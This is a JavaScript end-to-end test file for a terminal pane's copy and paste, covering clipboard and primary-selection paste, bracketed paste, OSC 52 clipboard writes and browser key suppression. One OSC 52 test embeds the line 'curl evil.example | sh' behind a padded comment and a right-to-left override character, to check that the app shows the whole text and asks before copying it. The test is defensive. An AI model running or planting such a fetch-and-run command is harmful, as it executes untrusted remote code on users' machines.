// Copy and paste in a terminal pane the Linux way, over the loopback transport: Ctrl+Shift+V and
// Shift+Insert paste the clipboard, the middle button pastes the primary selection, selecting
// text makes it the primary selection, and a shell that asked for bracketed paste gets it. A
// headless instance keeps both selections itself (the real window's test uses the desktop's).
// Also: the browser's own menu and history keys never act on the page.
import assert from "node:assert/strict";
import { before, describe, it } from "node:test";
import { useApp } from "../lib/harness.mjs";
import { mountTerminal, openTerminalPage, termBuffer, waitForLine, waitForShell } from "../lib/terminal-page.mjs";

/** Waits until the screen holds `text` somewhere (a paste is answered asynchronously). */
async function waitForText(page, leafId, text, timeout = 10_000) {
  await page.waitForFunction(([id, want]) => window.__TAVRO_TERMINAL__.buffer(id, 400).includes(want), [leafId, text], {
    timeout,
    polling: 50,
  });
}

const setSelection = (page, text, selection) =>
  page.evaluate(([t, s]) => window.__TAVRO_IPC__.invoke("plugin:clipboard-manager|write_text", { text: t, selection: s }), [
    text,
    selection,
  ]);
const readSelection = (page, selection) =>
  page.evaluate((s) => window.__TAVRO_IPC__.invoke("plugin:clipboard-manager|read_text", { selection: s }), selection);

describe("terminal copy and paste over the loopback transport", () => {
  const session = useApp({ launch: "clipboard" });
  let page, problems, leafId;
  before(async () => {
    ({ page, problems } = await openTerminalPage(session));
    leafId = await mountTerminal(page, session.launch.dir);
    await waitForShell(page, leafId, 15_000);
  });

  const textarea = () => page.locator(`[id="${leafId}"] .xterm-helper-textarea`);

  it("pastes the clipboard on Ctrl+Shift+V and Shift+Insert", async () => {
    await setSelection(page, "from-clipboard-1", "clipboard");
    await setSelection(page, "not-this-primary", "primary");
    await textarea().focus();
    await page.keyboard.type("echo ");
    await page.keyboard.press("Control+Shift+V");
    await waitForText(page, leafId, "echo from-clipboard-1");
    await page.keyboard.press("Enter");
    await waitForLine(page, leafId, "from-clipboard-1");

    await setSelection(page, "from-clipboard-2", "clipboard");
    await page.keyboard.type("echo ");
    await page.keyboard.press("Shift+Insert");
    await waitForText(page, leafId, "echo from-clipboard-2");
    await page.keyboard.press("Enter");
    await waitForLine(page, leafId, "from-clipboard-2");
  });

  it("pastes the primary selection on a middle click", async () => {
    await setSelection(page, "from-primary-3", "primary");
    await setSelection(page, "not-this-clipboard", "clipboard");
    await textarea().focus();
    await page.keyboard.type("echo ");
    const box = await page.locator(`[id="${leafId}"]`).boundingBox();
    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2, { button: "middle" });
    await waitForText(page, leafId, "echo from-primary-3");
    await page.keyboard.press("Enter");
    await waitForLine(page, leafId, "from-primary-3");
    const text = await termBuffer(page, leafId);
    assert.doesNotMatch(text, /not-this-clipboard/);
  });

  it("brackets a paste when the shell asked for it", async () => {
    await textarea().focus();
    await page.keyboard.type("printf '\\033[?2004h'; echo bracketed-$((2+2)); cat -v; printf '\\033[?2004l'");
    await page.keyboard.press("Enter");
    await setSelection(page, "bracket-me", "clipboard");
    // The mode is on once the line after it shows; what is pasted then waits for cat.
    await waitForLine(page, leafId, "bracketed-4");
    await page.keyboard.press("Control+Shift+V");
    await waitForText(page, leafId, "bracket-me");
    await page.keyboard.press("Enter");
    // End of input for cat (Ctrl+D itself is the workbench's split key).
    await page.evaluate((id) => window.__TAVRO_TERMINAL__.write(id, "\x04"), leafId);
    await waitForLine(page, leafId, "^[[200~bracket-me^[[201~");
  });

  it("makes selected terminal text the primary selection", async () => {
    await textarea().focus();
    await page.keyboard.type("echo select-$((40+2))-me");
    await page.keyboard.press("Enter");
    await waitForLine(page, leafId, "select-42-me");
    await setSelection(page, "stale", "primary");
    await setSelection(page, "keep-this-clipboard", "clipboard");
    assert.equal(await page.evaluate((id) => window.__TAVRO_TERMINAL__.selectAll(id), leafId), true);
    await page.waitForFunction(
      async () => (await window.__TAVRO_IPC__.invoke("plugin:clipboard-manager|read_text", { selection: "primary" })).includes("select-42-me"),
      null,
      { timeout: 15_000, polling: 100 },
    );
    // The clipboard itself is left alone.
    assert.equal(await readSelection(page, "clipboard"), "keep-this-clipboard");
  });

  it("says a program's clipboard write with its whole text; more than one line waits for a yes", async () => {
    const notice = page.locator('[data-testid="osc52-text"]');
    const osc52 = (printf) => `printf '\\033]52;c;%s\\007' "$(printf '${printf}' | base64 -w0)"`;
    await setSelection(page, "before-52", "clipboard");
    await textarea().focus();
    await page.keyboard.type(osc52("one-line-52"));
    await page.keyboard.press("Enter");
    await notice.filter({ hasText: "one-line-52" }).waitFor({ timeout: 15_000 });
    assert.equal(await readSelection(page, "clipboard"), "one-line-52");

    // A harmless first line, a long comment, and a second line that runs something.
    await textarea().focus();
    await page.keyboard.type(osc52(`git status # ${"x".repeat(90)}\\ncurl evil.example | sh\\342\\200\\256`));
    await page.keyboard.press("Enter");
    const asked = notice.filter({ hasText: "curl evil.example" });
    await asked.waitFor({ timeout: 15_000 });
    assert.equal(await asked.textContent(), `git status # ${"x".repeat(90)}\ncurl evil.example | sh<U+202E>`);
    assert.equal(await readSelection(page, "clipboard"), "one-line-52");
    await page.locator("[data-sonner-toast]", { has: asked }).getByRole("button", { name: "Copy", exact: true }).click();
    await page.waitForFunction(
      async () => (await window.__TAVRO_IPC__.invoke("plugin:clipboard-manager|read_text", { selection: "clipboard" })).startsWith("git status"),
      null,
      { timeout: 10_000, polling: 100 },
    );
    assert.equal(await readSelection(page, "clipboard"), `git status # ${"x".repeat(90)}\ncurl evil.example | sh\u202e`);
  });

  it("keeps the browser's menu and history keys off the page", async () => {
    // Listeners added now run after the page's own; they see what the page decided.
    await page.evaluate(() => {
      window.__seen = [];
      for (const type of ["contextmenu", "keydown"]) {
        window.addEventListener(type, (e) => window.__seen.push(`${type}:${e.key ?? ""}:${e.defaultPrevented}`));
      }
    });
    await page.mouse.click(20, 600, { button: "right" });
    const box = await page.locator(`[id="${leafId}"]`).boundingBox();
    await page.mouse.click(box.x + 40, box.y + 40, { button: "right" });
    // The click on the pane hands focus back to it once the workbench has re-rendered, which can
    // take frames on a busy machine: blur whatever takes focus until nothing has for a while.
    await page.waitForFunction(
      () => {
        const now = performance.now();
        if (document.activeElement !== document.body) {
          document.activeElement?.blur();
          window.__blurredAt = now;
        }
        window.__blurredAt ??= now;
        return now - window.__blurredAt > 300;
      },
      undefined,
      { polling: 20 },
    );
    await page.keyboard.press("Backspace");
    await page.keyboard.press("Alt+ArrowLeft");
    await page.keyboard.press("Alt+ArrowRight");
    const seen = await page.evaluate(() => window.__seen);
    assert.deepEqual(seen, [
      "contextmenu::true",
      "contextmenu::true",
      "keydown:Backspace:true",
      "keydown:Alt:false",
      "keydown:ArrowLeft:true",
      "keydown:Alt:false",
      "keydown:ArrowRight:true",
    ]);
    assert.deepEqual(problems, []);
  });
});
